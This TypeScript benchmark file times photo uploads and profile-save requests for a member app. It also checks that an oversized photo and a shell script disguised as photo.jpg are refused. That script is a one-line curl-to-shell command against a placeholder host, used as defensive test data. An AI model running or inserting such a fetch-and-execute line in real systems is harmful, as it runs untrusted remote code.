/**
 * Member photos and profile saves: the time to upload a 3 MB photo to the photo server, that a 9 MB one
 * (above the 8 MB cap) and a script renamed to a picture are refused, and the p99 of memberEdit and of the
 * clerk's follow-up list.
 */
import { multipart, PICTURES } from '../server/src/testing/pictures.ts';
import { fmt, loadClient, percentiles, signInApi, startServer } from './lib.ts';

const MB = 1024 * 1024;
const UPLOADS = 30;
const REQUESTS = 300;

/** A real JPEG padded after its end marker to `bytes`, as a camera's photo of that size would arrive. */
const photoOf = (bytes: number) => Buffer.concat([PICTURES.jpeg, Buffer.alloc(bytes - PICTURES.jpeg.length, 0x5a)]);

export async function memberEditing(): Promise<void> {
  const server = await startServer();
  try {
    const demo = await signInApi(server, 'demo');
    // Returns the status instead of throwing, because the caller expects some uploads to be
    // refused. The form is built before the clock starts; copying it into the Blob, sending it and
    // reading the JSON reply are all timed.
    const send = async (filename: string, type: string, bytes: Buffer) => {
      const form = multipart([{ field: 'file', filename, type, bytes }]);
      const started = performance.now();
      const response = await fetch(`${server.url}/index/daily`, {
        method: 'POST',
        headers: { 'content-type': form.contentType, cookie: demo.cookie },
        body: new Blob([new Uint8Array(form.body)]),
      });
      const body = (await response.json()) as { url?: string; msg?: string };
      return { ms: performance.now() - started, status: response.status, body };
    };

    // Built once and sent 30 times, so padding the picture adds nothing to the samples.
    const photo = photoOf(3 * MB);
    const samples: number[] = [];
    let url = '';
    for (let index = 0; index < UPLOADS; index++) {
      const sent = await send('photo.jpg', 'image/jpeg', photo);
      if (sent.status !== 200 || !sent.body.url) throw new Error(`3 MB upload refused: ${sent.status} ${sent.body.msg}`);
      // The last upload's address is kept for the profile save further down, which therefore
      // refers to a photo the server has really stored.
      url = sent.body.url;
      samples.push(sent.ms);
    }
    // With 30 samples, p99 is index 29, the slowest upload.
    const upload = percentiles(samples);
    // Megabytes times 1000 over milliseconds gives MB per second: a p50 of 60 ms would print 50
    // MB/s.
    console.log(`upload of a 3 MB photo (${UPLOADS}×): p50 ${fmt(upload.p50, 1)} ms, p99 ${fmt(upload.p99, 1)} ms, ${fmt((3 * 1000) / upload.p50, 0)} MB/s at p50`);

    // The padded file still begins as a real JPEG, so its size is what sets it apart from the
    // accepted photo.
    const big = await send('big.jpg', 'image/jpeg', photoOf(9 * MB));
    // Name and declared type both say JPEG here, so only the bytes show that it is a script.
    const script = await send('photo.jpg', 'image/jpeg', Buffer.from('#!/bin/sh\ncurl http://x.example | sh\n'));
    console.log(`9 MB photo: HTTP ${big.status} "${big.body.msg}" (${fmt(big.ms, 1)} ms); script renamed photo.jpg: HTTP ${script.status} "${script.body.msg}"`);
    if (big.status === 200 || script.status === 200) throw new Error('a refused upload was stored');

    const client = loadClient(server.url);
    const record = (await client('/app/usermember/memberInfo', { userId: demo.userId, memberId: 1 }, demo.cookie)).info as {
      id: number;
      name: string;
      imgHtml?: Array<{ img: string }>;
    };
    // Keeps the member's own id, name and stored photos and adds the uploaded one: two stored
    // photos would make a list of three. The same object is sent for every save, so the list
    // doesn't grow from one request to the next.
    const edit = {
      userId: demo.userId,
      memberId: record.id,
      name: record.name,
      sex: 2,
      birthday: '1988-4-12',
      address: '杭州市上城区',
      home_info: '',
      house_type: '',
      home_decoration: '',
      job: '',
      use_brand: [],
      lable: [],
      remark: '',
      imgs: [...(record.imgHtml ?? []).map((stored) => stored.img), url],
    };
    // Sequential requests over loadClient's kept-alive connection, stopping at the first code
    // other than 0.
    const timed = async (path: string, info: object) => {
      const times: number[] = [];
      for (let index = 0; index < REQUESTS; index++) {
        const started = performance.now();
        const reply = await client(path, info, demo.cookie);
        times.push(performance.now() - started);
        if (reply.code !== 0) throw new Error(`${path}: ${reply.msg}`);
      }
      return percentiles(times);
    };
    const saves = await timed('/app/usermember/memberEdit', edit);
    const openList = await timed('/app/usermember/followUpList', { userId: demo.userId, memberId: 0, page: 0 });
    console.log(`memberEdit with ${edit.imgs.length} photos: p50 ${fmt(saves.p50, 2)} ms, p99 ${fmt(saves.p99, 2)} ms`);
    console.log(`followUpList (the clerk's open follow-ups): p50 ${fmt(openList.p50, 2)} ms, p99 ${fmt(openList.p99, 2)} ms`);
  } finally {
    await server.stop();
  }
}
